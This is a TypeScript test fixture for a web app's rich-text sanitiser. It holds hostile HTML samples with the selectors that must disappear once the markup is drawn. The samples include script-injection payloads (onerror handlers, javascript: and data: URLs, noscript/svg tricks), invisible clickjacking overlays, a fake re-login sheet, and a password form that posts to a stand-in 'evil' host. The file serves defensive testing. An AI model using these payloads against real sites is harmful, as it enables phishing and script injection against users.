// Test-only: hostile and ordinary rich text, one table for every place the app draws rich text.
import { expect } from 'vitest';

export interface RichTextPayload {
  name: string;
  html: string;
  /** Selectors nothing drawn may match. */
  gone: readonly string[];
  /** Selectors that must each match something drawn. */
  kept?: readonly string[];
  /** The whole drawn text, when it matters. */
  text?: string;
}

const OUTSIDE_PICTURE = 'https://img.example.com/a.png';
const PNG_DATA =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8/5+hHgAHggJ/PchI7wAAAABJRU5ErkJggg==';

/**
 * Markup that, left as it came, reaches outside its box: it covers the page, takes the taps meant for the page's
 * own controls, or grows past the introduction's fold. The browser tests draw these in every place too.
 */
export const COVERING_PAYLOADS: readonly RichTextPayload[] = [
  {
    name: 'an invisible link stretched over the page’s controls',
    html:
      '<p>执业十五年</p><a href="https://evil.example.com/login" style="display:block;height:4px;' +
      'visibility:visible;pointer-events:auto;transform:translateY(-100px) scale(3,500);opacity:0;' +
      'position:relative;z-index:2147483647"></a>',
    gone: ['[style]', 'a[href]', 'a[target]'],
    text: '执业十五年',
  },
  {
    name: 'a white sheet pulled over the page',
    html:
      '<div style="background:#fff;color:#333;position:relative;top:-600px;left:-100px;margin:-300px -50px;' +
      'padding:0 0 2000px;width:2000px;height:3000px;min-height:100vh;z-index:99;translate:0 -400px;' +
      'outline:3000px solid #fff;box-shadow:0 0 0 3000px #fff;clip-path:none;float:left">请重新登录</div>' +
      '<a href="https://evil.example.com/login" style="display:block;margin-top:-2000px;' +
      'padding:1000px;background-color:#fff;color:#333">登录</a>',
    gone: [
      '[style*="position"]',
      '[style*="top"]',
      '[style*="left"]',
      '[style*="margin"]',
      '[style*="padding"]',
      '[style*="width"]',
      '[style*="height"]',
      '[style*="z-index"]',
      '[style*="translate"]',
      '[style*="outline"]',
      '[style*="shadow"]',
      '[style*="float"]',
      '[style*="display"]',
    ],
    kept: ['div[style*="background-color"]', 'a[style*="background-color"]'],
    text: '请重新登录登录',
  },
  {
    name: 'sizes that would break any fold',
    html:
      '<p style="font-size:10000px;line-height:10000px">大</p>' +
      '<img src="/static/logo.png" alt="宽" width="100000" height="100" ' +
      'style="max-width:none !important;width:100000px;min-width:100000px;height:5000px !important">' +
      '<div style="height:1400px;padding-top:1400px;min-height:1400px">块</div><hr size="1400">' +
      '<table width="100000" height="1400"><tbody><tr><td width="100000" height="1400">格</td></tr></tbody></table>' +
      '<span style="font-size:5em"><span style="font-size:300%"><span style="font-size:larger">套</span></span></span>',
    gone: ['[style]', 'hr[size]', 'table[width]', 'table[height]', 'td[width]', 'td[height]'],
    kept: ['img.rich-img[width="100000"]'],
    text: '大块格套',
  },
  {
    name: 'pictures from outside posing as the app’s files, and pictures in style',
    html:
      '<img src="/\\evil.example.com/b.png" alt="一"><img src="/\t/evil.example.com/x.gif" alt="二">' +
      '<img src="\\\\evil.example.com\\c.png" alt="三"><img src="/static/logo.png" alt="内">' +
      '<p style="background-image:url(https://evil.example.com/a.png);background-color:#f8f8f8;' +
      'list-style-image:url(https://evil.example.com/b.png);background:url(https://evil.example.com/c.png) #f8f8f8">底</p>',
    gone: ['img[src*="evil"]', 'img:not([src="/static/logo.png"])', '[style*="url"]'],
    kept: ['img.rich-img[src="/static/logo.png"]', 'p[style*="background-color"]'],
    text: '底',
  },
];

export const RICH_TEXT_PAYLOADS: readonly RichTextPayload[] = [
  {
    name: 'a style sheet that hides the tab bar',
    html: '<style>.lvx-tabbar{display:none}</style><p>介绍</p><link rel="stylesheet" href="https://evil.example.com/x.css">',
    gone: ['style', 'link'],
    kept: ['p'],
    text: '介绍',
  },
  {
    name: 'a password form posting to an outside address',
    html:
      '<form action="https://evil.example.com/steal" method="post"><fieldset><legend>请重新登录</legend>' +
      '<input name="mobile"><input type="password" name="pw"><textarea>备注</textarea>' +
      '<select><optgroup label="g"><option>一</option></optgroup></select><button type="submit">登录</button>' +
      '</fieldset></form>',
    gone: ['form', 'fieldset', 'legend', 'input', 'textarea', 'select', 'optgroup', 'option', 'button'],
  },
  {
    name: 'boxes taken out of the flow, colours kept',
    html:
      '<div style="position: fixed; inset: 0; z-index: 9999; color: #FF4B18">覆盖</div>' +
      '<p style="POSITION: Absolute !important; top: 0">绝对</p><p style="position: sticky; top: 0">粘住</p>' +
      '<span style="position:/**/fixed">注释</span><span style="position: relative; color: #3AC275">相对</span>',
    gone: ['[style*="position" i]', '[style*="inset"]', '[style*="top"]', '[style*="z-index"]', '[style*="important"]'],
    kept: ['div[style*="color"]', 'span[style*="color"]'],
    text: '覆盖绝对粘住注释相对',
  },
  {
    name: 'scripts and event handlers',
    html:
      `<img src="${OUTSIDE_PICTURE}" onerror="alert(1)"><script>alert(2)</script><p onclick="alert(3)">文字</p>` +
      '<noscript><p title="</noscript><img src=x onerror=alert(4)>"></noscript>' +
      '<svg><foreignObject><img src=x onerror=alert(5)></foreignObject></svg><math><mi>x</mi></math>',
    gone: ['script', 'svg', 'math', 'noscript', '[onerror]', '[onclick]'],
    kept: ['img[src^="https:"]', 'p'],
  },
  {
    name: 'links that would act on the app, and one outside link',
    html:
      '<a href="javascript:alert(1)">一</a><a href=" javascript:alert(1)">二</a>' +
      '<a href="/?event=OPEN_APP_CREATE_LIVE_ROOM">三</a><a href="#/pages/my/index">四</a>' +
      '<a href="//evil.example.com/">五</a><a href="data:text/html,<script>alert(1)</script>">六</a>' +
      '<a href="https://help.example.com/a" target="_self">七</a>',
    gone: ['a[href]:not([href="https://help.example.com/a"])', 'a:not([target="_blank"])[href]'],
    kept: ['a[href="https://help.example.com/a"][target="_blank"][rel="noopener noreferrer"]'],
    text: '一二三四五六七',
  },
  {
    name: 'pictures: outside, the app’s own, inline raster; never script or markup',
    html:
      `<img src="${OUTSIDE_PICTURE}" alt="外"><img src="/static/logo.png" alt="内"><img src="${PNG_DATA}" alt="嵌">` +
      '<img src="javascript:alert(1)"><img src="data:image/svg+xml;base64,PHN2Zy8+"><img src="data:text/html,x">' +
      '<img src="//evil.example.com/a.png"><img srcset="https://evil.example.com/a.png 1x">',
    gone: [
      'img:not(.rich-img)',
      'img[srcset]',
      'img[src^="javascript" i]',
      'img[src^="data:image/svg"]',
      'img[src^="//"]',
    ],
    kept: [
      `img.rich-img[src="${OUTSIDE_PICTURE}"]`,
      'img.rich-img[src="/static/logo.png"]',
      'img.rich-img[src^="data:image/png"]',
    ],
  },
  {
    name: 'formatting, colours, lists and tables kept',
    html:
      '<h3>标题</h3><p><b>粗</b><strong>重</strong><i>斜</i><em>强</em><u>线</u><s>删</s><br>' +
      '<font color="#FF4B18" size="4">红</font><span style="color: #FF4B18; font-size: 16px">字</span></p>' +
      '<ul><li>一</li></ul><ol start="2"><li>二</li></ol><table><tbody><tr><td colspan="2">格</td></tr></tbody></table>',
    gone: [],
    kept: [
      'h3',
      'b',
      'strong',
      'i',
      'em',
      'u',
      's',
      'br',
      'font[color]',
      'span[style*="color"]',
      'ul li',
      'ol[start] li',
      'td[colspan]',
    ],
    text: '标题粗重斜强线删红字一二格',
  },
  {
    name: 'the app’s own ids, classes and frames',
    html:
      '<div id="app" class="van-overlay lvx-tabbar" data-route="pages/login/index" aria-hidden="true">正文</div>' +
      '<iframe src="https://evil.example.com/"></iframe><object data="https://evil.example.com/x"></object>' +
      '<embed src="https://evil.example.com/x"><base href="https://evil.example.com/">' +
      '<meta http-equiv="refresh" content="0;url=https://evil.example.com/"><dialog open>对话</dialog>',
    gone: ['[id]', '[class]', '[data-route]', '[aria-hidden]', 'iframe', 'object', 'embed', 'base', 'meta', 'dialog'],
    text: '正文对话',
  },
  ...COVERING_PAYLOADS,
];

/** What `box` draws holds nothing the payload must lose and all it must keep. */
export function expectDrawnSafely(box: Element, payload: RichTextPayload): void {
  for (const selector of payload.gone)
    expect(box.querySelector(selector), `${selector} in ${box.innerHTML}`).toBeNull();
  for (const selector of payload.kept ?? [])
    expect(box.querySelector(selector), `${selector} in ${box.innerHTML}`).not.toBeNull();
  if (payload.text !== undefined) expect(box.textContent?.replace(/\s+/g, '')).toBe(payload.text);
}
